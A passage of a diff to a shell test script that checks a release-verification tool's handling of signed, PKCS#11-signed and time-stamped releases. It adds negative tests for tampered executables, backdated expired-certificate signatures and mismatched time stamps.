+verify_fails "a signed release checked without a CA" "$signed_download" "but the signer was not checked"
+grep -q "^ok: the folder is the reconstruction's, with the published signatures attached" "$work/verify.log" &&
   pass "without a CA, the byte checks are made first" || fail "without a CA, the byte checks were not made"
 # The signer signs code that is not the commit's: only the rebuild can tell.
-t=$(tampered signed-executable "$work/signed")
+t=$(tampered signed-executable "$signed_download")
 cp "$work/unsigned/x64/logonsid.exe" "$t/x64/unsigned.exe" && flip_byte "$t/x64/unsigned.exe" 4096 &&
   resign_file "$t" x64 signer && resign_sums "$t" signer
 verify_fails "a changed executable signed by the signer" "$t" \
-  "FAIL: x64/logonsid.exe differs from the rebuild with signatures/x64/logonsid.exe.p7s attached" "$ca"
+  "FAIL: the signature signatures/x64/logonsid.exe.p7s does not verify on the rebuild of x64/logonsid.exe" "$ca"
 
 # --- Signed with a key on a PKCS#11 token (SoftHSM) ----------------------------
 export SOFTHSM2_CONF="$work/softhsm2.conf"
@@ -741,6 +938,33 @@ if [ -n "$tsa_url" ] && release "$a" $with_pkcs12 "LOGONSID_SIGN_TIMESTAMP_URL=$
   else
     pass "SHA256SUMS.p7s.tsr does not verify over SHA256SUMS itself"
   fi
+  # Checked at the time stamp's time: the genuine release passes, and a
+  # backdated signature by an expired certificate, time-stamped now, fails;
+  # a time stamp of another signature fails.
+  mkdir -p "$downloads/stamped"
+  cp -R "$a/dist/$name" "$downloads/stamped/$name" && cp "$a/dist/$name.zip" "$downloads/stamped.zip"
+  "$b/scripts/release/verify-release" "$downloads/stamped.zip" "$ca" >"$work/verify.log" 2>&1 &&
+    grep -q "^ok: SHA256SUMS.p7s.tsr: a time stamp of SHA256SUMS.p7s at .*, verifying against $ca at that time" "$work/verify.log" &&
+    grep -q "^ok: SHA256SUMS.p7s verifies over the reconstructed SHA256SUMS against $ca at its time stamp's time" "$work/verify.log" &&
+    pass "verify-release passes on the time-stamped zip, at its time stamp's time" ||
+    { fail "the time-stamped zip"; cat "$work/verify.log"; }
+  # time_stamp FOLDER: SHA256SUMS.p7s time-stamped now, as make release does
+  time_stamp() {
+    /usr/bin/python3 "$source/scripts/release/releasing.py" signature-value "$1/SHA256SUMS.p7s" "$work/value.bin" &&
+      openssl ts -query -data "$work/value.bin" -sha256 -cert -out "$work/value.tsq" 2>/dev/null &&
+      curl --silent --fail -H 'Content-Type: application/timestamp-query' --data-binary @"$work/value.tsq" \
+        -o "$1/SHA256SUMS.p7s.tsr" "$tsa_url"
+  }
+  fingerprint "$pki/expired.pem" >>"$b/release-signers.txt"
+  t=$(tampered stamped-backdated "$downloads/stamped/$name")
+  sign_backdated "$t" expired && time_stamp "$t"
+  verify_fails "SHA256SUMS signed at a backdated time by an expired certificate, time-stamped" "$t" \
+    "FAIL: SHA256SUMS.p7s does not verify over the reconstructed SHA256SUMS against $ca at its time stamp's time" "$ca"
+  t=$(tampered stamped-other "$downloads/stamped/$name")
+  sign_backdated "$t" expired
+  verify_fails "a time stamp of another signature" "$t" \
+    "FAIL: SHA256SUMS.p7s.tsr is not a time stamp of SHA256SUMS.p7s's signature" "$ca"
+  (cd "$b" && git checkout -q -- release-signers.txt)
 else
   fail "time-stamped release"
   cat "$work/release.log"
